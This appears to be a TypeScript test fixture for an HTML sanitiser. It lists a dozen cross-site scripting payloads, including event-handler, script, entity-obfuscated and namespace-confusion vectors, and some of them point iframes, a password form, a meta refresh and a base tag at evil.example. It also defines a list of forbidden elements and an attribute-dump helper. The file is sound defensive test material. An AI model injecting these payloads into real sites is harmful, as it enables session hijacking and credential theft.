/** Markup an attacker may send as rich text, each of which would run script or draw foreign elements if shown as given. */
export const scriptPayloads: [name: string, payload: string][] = [
  ['picture error handler', '<img src=x onerror="alert(1)">'],
  ['svg load handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['script', '<p>hi</p><script>alert(1)</script>'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['style element', '<style>body{display:none}</style><p>x</p>'],
  ['form', '<form action="https://evil.example/"><input name="pw"><button>go</button></form>'],
  ['object', '<object data="https://evil.example/x.swf"></object>'],
  ['handler in upper case', '<p ONCLICK="alert(1)">x</p>'],
  ['handler hidden by entities', '<a href="https://ok.example/" o&#x6e;click="alert(1)">x</a>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base tag', '<base href="https://evil.example/">'],
]

/** Elements none of which may survive the sanitiser. */
export const FOREIGN_ELEMENTS = 'script, svg, iframe, style, form, input, object, math, meta, base, button'

/** Every attribute in the box as "tag[name=value]", for finding handlers that slipped through. */
export const attributesOf = (box: Element) =>
  [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.nodeName.toLowerCase()}[${a.name}=${a.value}]`))
